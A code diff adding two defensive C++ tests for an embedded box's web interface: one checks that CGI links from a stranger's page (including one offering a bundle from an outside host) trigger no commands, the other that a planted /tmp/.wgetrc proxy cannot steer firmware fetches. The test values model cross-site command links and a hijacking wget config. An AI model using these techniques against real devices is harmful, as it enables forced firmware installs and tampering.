@@ -111,6 +111,34 @@ TEST_F(Strangers, APageOnADriveCannotScanTheDisk) {
     EXPECT_THAT(calls_of("init_ezr"), Contains(ElementsAre("stop")));
 }
 
+// A box page whose commands carry values from its URL, reached from a stranger's page, runs none of them: the
+// wizard's offer of the stranger's bundle, and the check of a disk that the stranger named. The control: the
+// same link on a page of the box's own.
+TEST_F(Strangers, ABoxPageFromAStrangersLinkActsOnNoneOfTheStrangersValues) {
+    put_stand_in("/tmp/init_hd");
+    put_file("/tmp/hdpart", "format=2");
+    put_file("/dev/sda1", "");
+    put_file("/etc/mtab", "/dev/sda1 /opt/zeruvavu/localhost.drives/USB_DRIVE_1 ext3 rw 0 0\n");
+    const struct {
+        std::string page;
+        const char* program;
+    } offers[] = {
+        {"ezrwizard.cgi?windex=11&location=http://vexa:8883/bundle.bin", "init_hd"},
+        {"disk_utils.cgi?mntdev=sda1&mntfs=ext3&mntpt=USB_DRIVE_1", "init_ezr"},
+    };
+    for (const auto& [offer, program] : offers) {
+        // Its first row is "Not now", and the next one acts.
+        const std::string link = serve("link.html", "<a href='" + kServer + offer + "'>offer</a>");
+        for (const bool own : {false, true}) {
+            forget_calls();
+            const Playthrough played =
+                play_anew(own ? link : as_stranger(link), "key enter\nkey down enter\n");
+            EXPECT_THAT(played.loads(), Contains(kServer + offer));
+            EXPECT_EQ(calls_of(program).empty(), !own) << offer;
+        }
+    }
+}
+
 // Every way in which a page acts, from its markup, its script or its server's answer, ends at the one place
 // that asks whose page it is.
 TEST_F(Strangers, NoWayOfAStrangersPageGivesACommand) {
@@ -189,6 +217,21 @@ TEST_F(Proxied, TheBoxsOwnServerIsReachedDirectly) {
     EXPECT_EQ(played.loads().size(), 2U);
     EXPECT_THAT(calls_of("fwup"), testing::IsEmpty());
     EXPECT_TRUE(shot("proxied") == shot("direct"));
+}
+
+// Anyone may leave a start-up file in /tmp, which is HOME on the device, where wget would look for one.
+TEST_F(Proxied, AStartUpFileInTmpSteersNoFetch) {
+    tell_lie("start.cgi", dark_page(kFlashAtOnce));
+    put_file("/tmp/.wgetrc",
+             format("use_proxy = on\nhttp_proxy = http://127.0.0.1:%d/\nno_proxy =\n", kLiarPort));
+    // The control: a wget that reads it, with the host's own HOME, takes the lie for the box's start page.
+    run_program(shell_command("env -u WGETRC HOME=/tmp wget -q -O /tmp/lie " + kServer + "start.cgi"));
+    EXPECT_THAT(file_text("/tmp/lie"), HasSubstr("firmware.bin"));
+
+    play_anew(kServer + "start.cgi", "shot start");
+    EXPECT_NE(middle(shot("start")), kNavy);
+    EXPECT_THAT(calls_of("fwup"), testing::IsEmpty());
+    std::filesystem::remove("/tmp/.wgetrc");
 }
 
 TEST_F(Proxied, ANameOfTheBoxsThatLeadsElsewhereIsAStrangers) {
